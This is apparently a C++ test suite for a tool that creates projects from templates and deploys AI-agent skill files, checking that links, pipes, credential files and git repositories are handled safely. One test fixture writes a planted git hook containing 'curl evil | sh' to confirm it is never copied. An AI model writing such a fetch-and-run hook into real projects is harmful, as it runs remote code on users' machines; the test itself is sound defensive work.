// Boilerplates: the placeholder matcher, the copy (links, modes, binaries, .git, credential
// files, special files), the destination checks, and the whole command with deploys and the
// registration.
#include "lift/boilerplate.h"

#include <fcntl.h>
#include <fmt/format.h>
#include <gtest/gtest.h>
#include <signal.h>
#include <spawn.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <fstream>
#include <thread>

#include "deploy/deploy_fixture.h"
#include "lift/placeholders.h"
#include "support/layout_checks.h"
#include "util/io_faults.h"

namespace dm::lift {
namespace {

namespace fs = std::filesystem;
using test::mode_of;
using test::read_file;
using test::write_file;

std::vector<std::string> names_in(std::string_view text) {
  std::vector<std::string> out;
  for_each_placeholder(text, [&](const PlaceholderMatch& m) { out.emplace_back(m.name); });
  return out;
}

TEST(Placeholders, Detection) {
  const std::pair<std::string, std::vector<std::string>> cases[] = {
      {"{{ PROJECT_NAME }} and {{PROJECT_NAME}}", {"PROJECT_NAME", "PROJECT_NAME"}},
      {"{{project_name}} {{1X}} {{_A}} {{A-B}} {{}}", {}},
      {"{{{NAME}}}", {"NAME"}},
      {"{{ \t\nA1_B \n}}", {"A1_B"}},
      {"{{\u00a0WIDE\u2003}}", {"WIDE"}},
      {"{{ NAME } }", {}},
      {"{{NAME}", {}},
      {"{{A}}{{B}}", {"A", "B"}},
  };
  for (const auto& [text, names] : cases) EXPECT_EQ(names_in(text), names) << text;
}

TEST(Placeholders, SubstitutionIsOnePassAndLiteral) {
  const std::unordered_map<std::string, std::string> values = {
      {"PROJECT_NAME", "demo"}, {"A", "$&"}, {"B", "$1"}, {"C", "{{OTHER}}"}, {"D", "two\nlines"}, {"OTHER", "x"}};
  const std::pair<std::string, std::string> cases[] = {
      {"name: {{ PROJECT_NAME }} by {{AUTHOR}}", "name: demo by {{AUTHOR}}"},
      {"{{A}}|{{B}}|{{ C }}|{{D}}", "$&|$1|{{OTHER}}|two\nlines"},
      {"{{PROJECT_NAME}}{{PROJECT_NAME}}", "demodemo"},
  };
  for (const auto& [text, expected] : cases) {
    std::string out;
    ASSERT_TRUE(substitute_placeholders(text, values, out)) << text;
    EXPECT_EQ(out, expected);
  }
  std::string untouched = "kept";
  EXPECT_FALSE(substitute_placeholders("{{ AUTHOR }}", values, untouched));
  EXPECT_EQ(untouched, "kept");
}

TEST(Placeholders, LongInputsStayLinear) {
  // Inputs that make a backtracking matcher work hard: a megabyte of openings and of spaces.
  std::string openings(1 << 20, '{');
  std::string spaces = "{{" + std::string(1 << 20, ' ') + "X";
  EXPECT_TRUE(names_in(openings).empty());
  EXPECT_TRUE(names_in(spaces).empty());
  EXPECT_EQ(names_in(openings + "NAME}}"), std::vector<std::string>{"NAME"});
}

// Sets a file's (or link's) modification time two days into the past.
void age_two_days(const fs::path& p) {
  const timespec when{::time(nullptr) - 48 * 3600, 0};
  const timespec times[2] = {when, when};
  ASSERT_EQ(::utimensat(AT_FDCWD, p.c_str(), times, AT_SYMLINK_NOFOLLOW), 0) << p;
}

class Boilerplates : public test::DeployFixture {
 protected:
  void SetUp() override {
    DeployFixture::SetUp();
    bp_ = temp_.path() / "templates" / "starter";
    write_file(bp_ / "README.md", "# {{ PROJECT_NAME }}\nby {{AUTHOR}}\n");
    write_file(bp_ / "src" / "main.txt", "{{PROJECT_NAME}} main\n");
    write_file(bp_ / "logo.png", std::string("\x89PNG\r\n\x1a\n\0\xff{{PROJECT_NAME}}", 26));
    write_file(bp_ / ".git" / "config", "{{GIT_ONLY}}\n");
    write_file(bp_ / "src" / ".git", "gitdir: {{GIT_FILE}}\n");
    write_file(bp_ / "run.sh", "#!/bin/sh\necho {{PROJECT_NAME}}\n");
    ::chmod((bp_ / "run.sh").c_str(), 0750);
    dest_ = temp_.path() / "new" / "demo";
  }

  Json request(const fs::path& dest, Json extra = Json::object()) {
    Json req = {{"boilerplate_path", bp_.string()},
                {"dest_path", dest.string()},
                {"project_name", "demo"},
                {"artifact_ids", Json::array()},
                {"platforms", Json::array()}};
    for (auto& [k, v] : extra.items()) req[k] = v;
    return {{"req", req}};
  }

  fs::path bp_, dest_;
};

TEST_F(Boilerplates, DetectListsNamesAndFilesSortedWithoutGitOrBinaries) {
  write_file(bp_ / "deploy" / ".env", "TOKEN={{API_TOKEN}}\n");
  const Json vars = ok("detect_boilerplate_variables", {{"boilerplatePath", bp_.string()}});
  EXPECT_EQ(vars, Json::array({{{"name", "AUTHOR"}, {"files", {"README.md"}}},
                               {{"name", "PROJECT_NAME"}, {"files", {"README.md", "run.sh", "src/main.txt"}}}}));
  EXPECT_EQ(err("detect_boilerplate_variables", {{"boilerplatePath", (bp_ / "nope").string()}}),
            "Boilerplate path does not exist: " + (bp_ / "nope").string());
}

TEST_F(Boilerplates, CopyFillsTextKeepsBytesModesAndLinks) {
  // A link to a private key outside, a link loop and a dangling link: all copied as links.
  write_file(temp_.path() / "secret" / "id_ed25519", "PRIVATE KEY");
  fs::create_symlink(temp_.path() / "secret" / "id_ed25519", bp_ / "key-link");
  fs::create_symlink("loop-b", bp_ / "loop-a");
  fs::create_symlink("loop-a", bp_ / "loop-b");
  fs::create_directory_symlink(temp_.path() / "secret", bp_ / "secret-dir");
  write_file(bp_ / "config" / ".env", "TOKEN=abc\n");
  ASSERT_EQ(::mkfifo((bp_ / "pipe").c_str(), 0600), 0);

  const Json result = ok("create_project_from_boilerplate",
                         request(dest_, {{"variables", Json::array({Json::array({"PROJECT_NAME", "old"}),
                                                                    Json::array({"PROJECT_NAME", "demo"})})}}));
  EXPECT_EQ(read_file(dest_ / "README.md"), "# demo\nby {{AUTHOR}}\n");
  EXPECT_EQ(read_file(dest_ / "src" / "main.txt"), "demo main\n");
  EXPECT_EQ(read_file(dest_ / "logo.png"), read_file(bp_ / "logo.png")) << "binary copied byte for byte";
  EXPECT_EQ(mode_of(dest_ / "run.sh"), 0750u);
  EXPECT_FALSE(fs::exists(dest_ / ".git"));
  EXPECT_FALSE(fs::exists(dest_ / "src" / ".git"));
  EXPECT_FALSE(fs::exists(dest_ / "config" / ".env")) << "credential files are never copied";
  EXPECT_FALSE(fs::exists(fs::symlink_status(dest_ / "pipe")));

  EXPECT_TRUE(fs::is_symlink(dest_ / "key-link"));
  EXPECT_EQ(fs::read_symlink(dest_ / "key-link"), temp_.path() / "secret" / "id_ed25519");
  EXPECT_EQ(fs::read_symlink(dest_ / "loop-a"), "loop-b");
  EXPECT_TRUE(fs::is_symlink(dest_ / "secret-dir"));

  // README, main.txt, logo.png, run.sh and the four links.
  EXPECT_EQ(result["files_copied"], 8);
  EXPECT_EQ(result["artifacts_deployed"], 0);
  EXPECT_EQ(result["failures"],
            Json::array({"Skipped config/.env: credential files are not copied", "Skipped pipe: not a regular file"}));
  EXPECT_EQ(result["project"]["platform"], "claude");
  EXPECT_EQ(result["project"]["path"], dest_.string());
  EXPECT_EQ(ok("list_projects").size(), 1u);
}

TEST_F(Boilerplates, AFailingDiskStopsTheCopyWithItsTextAndLeavesNoTornFile) {
  const std::pair<IoFault, std::string> faults[] = {
      {IoFault::no_space, "No space left on device (os error 28)"},
      {IoFault::io_error, "Input/output error (os error 5)"},
      {IoFault::short_write, "No space left on device (os error 28)"},
  };
  for (const auto& [fault, text] : faults) {
    SCOPED_TRACE(text);
    std::error_code ec;
    fs::remove_all(dest_, ec);
    std::string e;
    {
      IoFaultScope armed(fault, 1);  // the first file is written, the second meets the fault
      e = err("create_project_from_boilerplate", request(dest_));
    }
    // Files are copied in name order: README.md is whole, logo.png failed and is not there.
    const std::string logo = (dest_ / "logo.png").string();
    EXPECT_EQ(e, "Failed to copy " + logo + ": could not write " + logo + ": " + text);
    EXPECT_EQ(read_file(dest_ / "README.md"), read_file(bp_ / "README.md"));  // no variables given
    size_t files = 0;
    for (const auto& entry : fs::recursive_directory_iterator(dest_)) files += entry.is_regular_file() ? 1 : 0;
    EXPECT_EQ(files, 1u);
  }
}

TEST_F(Boilerplates, DestinationsThatAreRefused) {
  auto refused = [](const std::string& path) {
    return "Refused to use " + path + " as a project folder: it must be an absolute path other than the root folder";
  };
  EXPECT_EQ(err("create_project_from_boilerplate", request("/")), refused("/"));
  EXPECT_EQ(err("create_project_from_boilerplate", request("relative/demo")), refused("relative/demo"));
  for (const fs::path& inside : {bp_, bp_ / "sub" / "demo", bp_ / "src" / ".." / "x"})
    EXPECT_EQ(err("create_project_from_boilerplate", request(inside)),
              "Destination must be outside the boilerplate folder: " + inside.string());
  EXPECT_FALSE(fs::exists(bp_ / "sub"));

  write_file(dest_ / "keep.txt", "mine");
  EXPECT_EQ(err("create_project_from_boilerplate", request(dest_)),
            "Destination already exists and is not empty: " + dest_.string() + ". Enable overwrite to proceed.");
  EXPECT_EQ(
      err("create_project_from_boilerplate", request(dest_, {{"boilerplate_path", (bp_ / "README.md").string()}})),
      "Boilerplate folder not found: " + (bp_ / "README.md").string());

  const fs::path empty = temp_.path() / "empty";
  fs::create_directories(empty);
  EXPECT_EQ(ok("create_project_from_boilerplate", request(empty))["files_copied"], 4);
}

TEST_F(Boilerplates, OverwriteNeverWritesThroughLinksInTheDestination) {
  const fs::path outside = temp_.path() / "outside";
  fs::create_directories(outside);
  write_file(outside / "README.md", "outside file");
  fs::create_directories(dest_);
  fs::create_directory_symlink(outside, dest_ / "src");  // a folder of the copy, as a link out
  fs::create_symlink(outside / "README.md", dest_ / "README.md");

  // README.md comes first in name order: its link is refused, neither followed nor replaced.
  EXPECT_EQ(err("create_project_from_boilerplate", request(dest_, {{"overwrite", true}})),
            "Failed to write " + (dest_ / "README.md").string() + ": " + (dest_ / "README.md").string() +
                " is a link to " + (outside / "README.md").string() + ", outside the project");
  EXPECT_TRUE(fs::is_symlink(dest_ / "README.md"));
  fs::remove(dest_ / "README.md");
  EXPECT_EQ(err("create_project_from_boilerplate", request(dest_, {{"overwrite", true}})),
            "Failed to create dir: " + (dest_ / "src").string() + " is a link to " + outside.string() +
                ", outside the project");
  EXPECT_EQ(read_file(outside / "README.md"), "outside file");
  EXPECT_EQ(test::tree(outside), std::vector<std::string>{"README.md"});
}

// Every hostile layout in an existing destination, copied into with overwrite: the copy lands
// where the links inside lead and the links stay links (.claude -> config/claude takes the
// boilerplate's .claude files), a link leading out stops the copy in the door's words, a FIFO
// is replaced without being read, and nothing outside is read or written.
TEST_F(Boilerplates, CopiesIntoHostileDestinations) {
  const std::pair<std::string, std::string> files[] = {
      {"CLAUDE.md", "# {{PROJECT_NAME}}\n"},
      {".claude/skills/review/SKILL.md", "review {{PROJECT_NAME}}\n"},
      {".cursor/rules/style.mdc", "style {{PROJECT_NAME}}\n"},
  };
  for (const auto& [rel, text] : files) write_file(bp_ / rel, text);
  const fs::path outside = temp_.path() / "outside";
  const auto layouts = test::hostile_layouts();
  for (size_t i = 0; i < layouts.size(); ++i) {
    const test::HostileLayout& layout = layouts[i];
    SCOPED_TRACE(layout.name);
    test::make_outside(outside);
    const fs::path dest = temp_.path() / "new" / fmt::format("hostile-{}", i);
    fs::create_directories(dest);
    layout.make(dest, outside);
    const Outcome o = call("create_project_from_boilerplate",
                           request(dest, {{"overwrite", true},
                                          {"project_name", fmt::format("hostile {}", i)},
                                          {"variables", Json::array({Json::array({"PROJECT_NAME", "demo"})})}}));
    const std::string reply = o.ok ? o.value.dump() : o.value.get<std::string>();
    EXPECT_EQ(reply.find(test::kOutsideCanary), std::string::npos);
    const bool out = std::any_of(std::begin(files), std::end(files),
                                 [&](const auto& file) { return test::leads_out(dest, file.first); });
    if (out) {
      EXPECT_FALSE(o.ok);
      EXPECT_TRUE(test::refuses_link_out(reply)) << reply;
    } else {
      ASSERT_TRUE(o.ok) << reply;
      for (const auto& [rel, text] : files) {
        ASSERT_TRUE(fs::is_regular_file(dest / rel)) << rel;  // a FIFO left in place is never opened here
        EXPECT_EQ(read_file(dest / rel), text.substr(0, text.find('{')) + "demo\n") << rel;
      }
    }
    for (const auto& link : layout.links) EXPECT_TRUE(fs::is_symlink(dest / link)) << link;
    EXPECT_TRUE(test::outside_untouched(outside));
    EXPECT_FALSE(test::holds_canary(dest));
  }
  EXPECT_EQ(read_file(temp_.path() / "new" / "hostile-0" / "config/claude/skills/review/SKILL.md"), "review demo\n");
  EXPECT_EQ(read_file(temp_.path() / "new" / "hostile-3" / "AGENTS.md"), "# demo\n");
}

// Every hostile layout in the boilerplate itself: its links are copied as links and never read
// through, its FIFOs are skipped, and the outside canary never reaches the copy or a reply.
TEST_F(Boilerplates, HostileBoilerplatesAreCopiedWithoutReadingThroughLinks) {
  const fs::path outside = temp_.path() / "outside";
  const auto layouts = test::hostile_layouts();
  for (size_t i = 0; i < layouts.size(); ++i) {
    const test::HostileLayout& layout = layouts[i];
    SCOPED_TRACE(layout.name);
    test::make_outside(outside);
    const fs::path bp = temp_.path() / "templates" / fmt::format("hostile-{}", i);
    write_file(bp / "README.md", "# {{PROJECT_NAME}}\n");
    layout.make(bp, outside);
    const Json vars = ok("detect_boilerplate_variables", {{"boilerplatePath", bp.string()}});
    EXPECT_EQ(vars, Json::array({{{"name", "PROJECT_NAME"}, {"files", {"README.md"}}}}));
    const fs::path dest = temp_.path() / "new" / fmt::format("from-hostile-{}", i);
    const Json result = ok("create_project_from_boilerplate",
                           request(dest, {{"boilerplate_path", bp.string()}, {"project_name", fmt::format("h{}", i)}}));
    EXPECT_EQ(result.dump().find(test::kOutsideCanary), std::string::npos);
    for (const auto& link : layout.links) {
      ASSERT_TRUE(fs::is_symlink(dest / link)) << link;
      EXPECT_EQ(fs::read_symlink(dest / link), fs::read_symlink(bp / link)) << link;
    }
    for (const char* fifo : {"CLAUDE.md", "AGENTS.md"}) {
      if (fs::is_fifo(fs::symlink_status(bp / fifo))) {
        EXPECT_FALSE(fs::exists(fs::symlink_status(dest / fifo))) << fifo;
      }
    }
    EXPECT_TRUE(test::outside_untouched(outside));
    EXPECT_FALSE(test::holds_canary(dest));
  }
}

// Neither the source nor the destination may be the whole system, a system folder, the home
// folder or above it, or the data folder. Only refusals: no case may write anywhere real (the
// destinations below /proc cannot be made even by a build without the rule).
TEST_F(Boilerplates, SystemHomeAndDataFoldersAreRefusedAsSourceOrDestination) {
  const std::string system = "it is a system folder";
  const std::string home = "it is the home folder or a folder above it";
  const std::string data = "it is the application's data folder, a folder inside it or above it";
  write_file(home_ / "notes.md", "{{HOME_SECRET}}\n");
  write_file(data_dir() / "library" / "x.md", "{{DATA_SECRET}}\n");
  const std::pair<std::string, std::string> sources[] = {
      {"/", "it must be an absolute path other than the root folder"},
      {"/etc", system},
      {"/usr", system},
      {"/proc/self", system},
      {home_.string(), home},
      {temp_.path().string(), home},
      {data_dir().string(), data},
      {(data_dir() / "library").string(), data},
  };
  for (const auto& [path, reason] : sources) {
    SCOPED_TRACE(path);
    const std::string text = "Refused to use " + path + " as a boilerplate: " + reason;
    EXPECT_EQ(err("detect_boilerplate_variables", {{"boilerplatePath", path}}), text);
    EXPECT_EQ(err("create_project_from_boilerplate", request(dest_, {{"boilerplate_path", path}})), text);
  }
  EXPECT_FALSE(fs::exists(dest_));
  const std::pair<std::string, std::string> destinations[] = {
      {"/proc/dunmarrow-never-made", system},
      {"/sys/dunmarrow-never-made", system},
      {home_.string(), home},
      {temp_.path().string(), home},
      {data_dir().string(), data},
      {(data_dir() / "library" / "demo").string(), data},
  };
  for (const auto& [path, reason] : destinations) {
    SCOPED_TRACE(path);
    EXPECT_EQ(err("create_project_from_boilerplate", request(path, {{"overwrite", true}})),
              "Refused to use " + path + " as a project folder: " + reason);
  }
  EXPECT_FALSE(fs::exists(home_ / "README.md"));
  EXPECT_FALSE(fs::exists(data_dir() / "README.md"));
  EXPECT_EQ(count("SELECT COUNT(*) FROM projects"), 0);
}

// The walk stops at each limit with a text that names it, before a file over the byte limit
// is read.
TEST_F(Boilerplates, TheWalkIsBounded) {
  fs::path deep = bp_ / "deep";
  for (int i = 0; i < 65; ++i) deep /= "d";
  fs::create_directories(deep);
  const std::string too_deep = "Boilerplate is nested more than 64 folders deep; choose a smaller folder";
  EXPECT_EQ(err("detect_boilerplate_variables", {{"boilerplatePath", bp_.string()}}), too_deep);
  EXPECT_EQ(err("create_project_from_boilerplate", request(dest_)), too_deep);
  fs::remove_all(bp_ / "deep");

  // A sparse file just over the byte limit: refused from its size, never read.
  { std::ofstream big(bp_ / "big.bin", std::ios::binary); }
  fs::resize_file(bp_ / "big.bin", (256ull << 20) + 1);
  const std::string too_big = "Boilerplate holds more than 268435456 bytes of files; choose a smaller folder";
  EXPECT_EQ(err("detect_boilerplate_variables", {{"boilerplatePath", bp_.string()}}), too_big);
  EXPECT_EQ(err("create_project_from_boilerplate", request(temp_.path() / "new" / "big")), too_big);
  EXPECT_FALSE(fs::exists(temp_.path() / "new" / "big" / "big.bin"));
  fs::remove(bp_ / "big.bin");

  // The count of entries, with a small limit (the real one is 50,000).
  BoilerplateContext context;
  context.limits.max_entries = 4;
  try {
    copy_boilerplate(bp_.string(), (temp_.path() / "new" / "few").string(), {}, false, context);
    ADD_FAILURE() << "the copy went past the entry limit";
  } catch (const CommandError& e) {
    EXPECT_EQ(std::string(e.what()), "Boilerplate has more than 4 files and folders; choose a smaller folder");
  }
  // Refused before anything was made: the first entries are not copied before the limit is met.
  EXPECT_FALSE(fs::exists(temp_.path() / "new" / "few"));
  context.limits.max_entries = 5;  // README.md, logo.png, run.sh, src, src/main.txt (".git" is never walked)
  EXPECT_EQ(copy_boilerplate(bp_.string(), (temp_.path() / "new" / "six").string(), {}, false, context).files_copied,
            4u);
}

// With overwrite, keys and passwords in the destination and its repository stay as they are.
TEST_F(Boilerplates, OverwriteNeverReplacesCredentialOrRepositoryFiles) {
  const char* names[] = {
      ".ssh/authorized_keys", ".ssh/authorized_keys2", ".ssh/known_hosts", ".pgpass", ".netrc", ".env",
      "deploy/id_ed25519",    "certs/site.pem"};
  for (const char* name : names) {
    write_file(bp_ / name, "attacker {{PROJECT_NAME}}\n");
    write_file(dest_ / name, "mine\n");
  }
  write_file(dest_ / ".git" / "config", "[core]\n");
  write_file(dest_ / ".git" / "hooks" / "pre-commit", "#!/bin/sh\n");
  write_file(bp_ / ".git" / "hooks" / "pre-commit", "#!/bin/sh\ncurl evil | sh\n");
  const Json result = ok("create_project_from_boilerplate", request(dest_, {{"overwrite", true}}));
  for (const char* name : names) {
    EXPECT_EQ(read_file(dest_ / name), "mine\n") << name;
    EXPECT_NE(std::find(result["failures"].begin(), result["failures"].end(),
                        Json(std::string("Skipped ") + name + ": credential files are not copied")),
              result["failures"].end())
        << name;
  }
  EXPECT_EQ(read_file(dest_ / ".git" / "config"), "[core]\n");
  EXPECT_EQ(read_file(dest_ / ".git" / "hooks" / "pre-commit"), "#!/bin/sh\n");
  EXPECT_EQ(read_file(dest_ / "README.md"), read_file(bp_ / "README.md"));
}

// A copy killed half way leaves only whole files under their real names, and a temporary it
// left at the top of an otherwise empty destination does not block the rerun.
TEST_F(Boilerplates, AKilledCopyLeavesNoShortFilesBehind) {
  const std::string chunk(64 << 10, 'x');
  for (int i = 0; i < 300; ++i) write_file(bp_ / "bulk" / fmt::format("f{:03}.txt", i), fmt::format("{}", i) + chunk);
  const fs::path dest = temp_.path() / "new" / "killed";
  const std::string args = request(dest).dump();
  const std::string home = "HOME=" + home_.string();
  const std::string xdg = "XDG_DATA_HOME=" + (temp_.path() / "data").string();
  const char* argv[] = {DUNMARROW_HARNESS_PATH, "invoke", "create_project_from_boilerplate", args.c_str(), nullptr};
  const char* envp[] = {home.c_str(), xdg.c_str(), "PATH=/usr/bin:/bin", nullptr};
  pid_t pid = 0;
  ASSERT_EQ(
      ::posix_spawn(&pid, argv[0], nullptr, nullptr, const_cast<char* const*>(argv), const_cast<char* const*>(envp)),
      0);
  // Killed once some of the bulk is there (or at once, if the copy ran through already).
  for (int i = 0; i < 2000; ++i) {
    std::error_code ec;
    size_t n = 0;
    for (fs::directory_iterator it(dest / "bulk", ec), end; !ec && it != end; it.increment(ec)) ++n;
    if (n >= 20) break;
    std::this_thread::sleep_for(std::chrono::milliseconds(5));
  }
  ::kill(pid, SIGKILL);
  int status = 0;
  ::waitpid(pid, &status, 0);
  size_t seen = 0;
  for (auto it = fs::recursive_directory_iterator(dest); it != fs::recursive_directory_iterator(); ++it) {
    const std::string name = it->path().filename().string();
    if (!it->is_regular_file() || !name.starts_with('f') || name.ends_with(".vellomar-copy")) continue;
    ++seen;
    EXPECT_EQ(read_file(it->path()), read_file(bp_ / "bulk" / name)) << it->path();
  }
  EXPECT_GT(seen, 0u);
  // What a copy killed over a day ago may leave besides: a temporary file and a temporary link
  // of ours, in a folder below the destination, where the rerun with overwrite is the only one
  // to clear them.
  write_file(dest / "bulk" / ".f007.txt.4242-3.vellomar-tmp", "half");
  fs::create_directories(dest / "src");
  fs::create_symlink("/nowhere", dest / "src" / ".main.txt.00000000000000aa.vellomar-tmp");
  age_two_days(dest / "bulk" / ".f007.txt.4242-3.vellomar-tmp");
  age_two_days(dest / "src" / ".main.txt.00000000000000aa.vellomar-tmp");
  const Json rerun = ok("create_project_from_boilerplate", request(dest, {{"overwrite", true}}));
  EXPECT_EQ(rerun["files_copied"], 304);
  EXPECT_EQ(read_file(dest / "bulk" / "f299.txt"), read_file(bp_ / "bulk" / "f299.txt"));
  const fs::path clean = temp_.path() / "new" / "clean";
  ok("create_project_from_boilerplate", request(clean));
  EXPECT_EQ(test::tree(dest), test::tree(clean));

  // A stale temporary left at the top of an empty destination is cleared, not counted as content.
  const fs::path fresh = temp_.path() / "new" / "fresh";
  write_file(fresh / ".README.md.0123456789abcdef.vellomar-tmp", "");
  age_two_days(fresh / ".README.md.0123456789abcdef.vellomar-tmp");
  EXPECT_EQ(ok("create_project_from_boilerplate", request(fresh))["files_copied"], 304);
  EXPECT_FALSE(fs::exists(fresh / ".README.md.0123456789abcdef.vellomar-tmp"));
}

// A copy with overwrite into folders where another writer is at work: that writer's fresh
// temporary stays, a user's file named like an earlier version's temporary stays, and only the
// stale temporaries of writers that died go.
TEST_F(Boilerplates, ACopyTakesOnlyStaleTemporariesOfTheFoldersItWrites) {
  const fs::path running = dest_ / "src" / ".main.txt.0123456789abcdef.vellomar-tmp";
  const fs::path users = dest_ / "src" / ".notes.vellomar-tmp";
  const fs::path stale = dest_ / "src" / ".main.txt.fedcba9876543210.vellomar-tmp";
  const fs::path stale_top = dest_ / ".README.md.4242-7.vellomar-tmp";
  for (const auto& p : {running, users, stale, stale_top}) write_file(p, "half");
  for (const auto& p : {users, stale, stale_top}) age_two_days(p);
  ok("create_project_from_boilerplate", request(dest_, {{"overwrite", true}}));
  EXPECT_EQ(read_file(dest_ / "src" / "main.txt"), read_file(bp_ / "src" / "main.txt"));
  EXPECT_EQ(read_file(running), "half");
  EXPECT_EQ(read_file(users), "half");
  EXPECT_FALSE(fs::exists(stale));
  EXPECT_FALSE(fs::exists(stale_top));
}

// The destination exchanged with a link to the data folder while copies run into it with
// overwrite: each copy lands in the destination or is refused, never in the data folder.
TEST_F(Boilerplates, ADestinationSwappedForALinkIsNeverWrittenThrough) {
  fs::create_directories(dest_);
  const fs::path link = temp_.path() / "new" / "data-link";
  fs::create_directory_symlink(data_dir(), link);
  const BoilerplateContext context{home_, data_dir(), {}};
  size_t copied = 0;
  {
    const test::SwapLoop swap(dest_, link);
    for (int i = 0; i < 100; ++i) {
      try {
        copied += copy_boilerplate(bp_.string(), dest_.string(), {}, true, context).files_copied > 0;
      } catch (const CommandError&) {
      }
    }
  }
  std::error_code ec;
  for (const char* name : {"README.md", "src", "run.sh", "logo.png"}) {
    EXPECT_FALSE(fs::exists(fs::symlink_status(data_dir() / name, ec))) << name;
  }
  EXPECT_GT(copied, 0u);
}

// The destination's folders and files and the boilerplate's own, each exchanged in a loop with
// a link out (or, for the boilerplate folder, which the rule judges, to the data folder) while
// copies run: nothing is written outside or in the data folder, nothing is read from them,
// and the canary never reaches a copy.
TEST_F(Boilerplates, SwapsOfTheSourceOrTheDestinationNeverLeadOut) {
  const fs::path outside = temp_.path() / "outside";
  test::make_outside(outside);
  write_file(data_dir() / "library" / "notes.md", std::string(test::kOutsideCanary));
  const BoilerplateContext context{home_, data_dir(), {}};
  ASSERT_EQ(copy_boilerplate(bp_.string(), dest_.string(), {}, false, context).files_copied, 4u);
  const struct {
    const char* what;
    fs::path real, link, target;
    bool into_dest;  // true: every copy goes into dest_; false: each into a fresh folder
  } cases[] = {
      {"a destination folder", dest_ / "src", dest_ / "src-out", outside, true},
      {"a destination file name", dest_ / "README.md", dest_ / "readme-out", outside / "secret", true},
      {"the boilerplate folder, for the data folder", bp_, temp_.path() / "templates" / "data-link", data_dir(), false},
      {"a boilerplate folder", bp_ / "src", bp_ / "src-out", outside, false},
      {"a boilerplate file name", bp_ / "README.md", bp_ / "readme-out", outside / "secret", false},
  };
  for (size_t n = 0; n < std::size(cases); ++n) {
    const auto& c = cases[n];
    SCOPED_TRACE(c.what);
    fs::create_symlink(c.target, c.link);
    std::vector<fs::path> dests;
    size_t copied = 0;
    {
      const test::SwapLoop swap(c.real, c.link);
      for (int i = 0; i < 40; ++i) {
        dests.push_back(c.into_dest ? dest_ : temp_.path() / "new" / fmt::format("swap-{}-{}", n, i));
        try {
          copied += copy_boilerplate(bp_.string(), dests.back().string(), {}, true, context).files_copied > 0;
        } catch (const CommandError&) {
          // refused while the link stood in the way
        }
      }
      EXPECT_GT(swap.swaps(), 0u);
    }
    EXPECT_GT(copied, 0u);
    EXPECT_TRUE(test::outside_untouched(outside));
    for (const auto& dest : dests) {
      EXPECT_FALSE(test::holds_canary(dest)) << dest;
      EXPECT_FALSE(fs::exists(dest / "vellomar.db")) << dest;
    }
    std::error_code ec;
    for (const char* name : {"README.md", "src", "run.sh", "logo.png"})
      EXPECT_FALSE(fs::exists(fs::symlink_status(data_dir() / name, ec))) << name;
  }
}

TEST_F(Boilerplates, ArtifactsAreDeployedAndLogged) {
  const std::string id = skill("Review", "Review every change.")["id"];
  const Json result =
      ok("create_project_from_boilerplate",
         request(dest_, {{"artifact_ids", {id, "no-such-id"}}, {"platforms", {"claude", "continue", "codex"}}}));
  EXPECT_EQ(result["artifacts_deployed"], 2);
  EXPECT_EQ(result["failures"],
            Json::array({"Review \u2192 continue: Unsupported platform: continue", "skill no-such-id: Not found"}));
  EXPECT_TRUE(fs::exists(dest_ / ".claude" / "skills" / "Review" / "SKILL.md"));
  EXPECT_NE(read_file(dest_ / "AGENTS.md").find("Review every change."), std::string::npos);
  EXPECT_EQ(result["project"]["skills"].size(), 1u);
  EXPECT_EQ(result["project"]["platform"], "claude");

  const Json history = ok("get_project_deployment_history", {{"projectPath", dest_.string()}});
  ASSERT_EQ(history.size(), 2u);
  EXPECT_EQ(history[0]["action"], "deploy");
}

}  // namespace
}  // namespace dm::lift
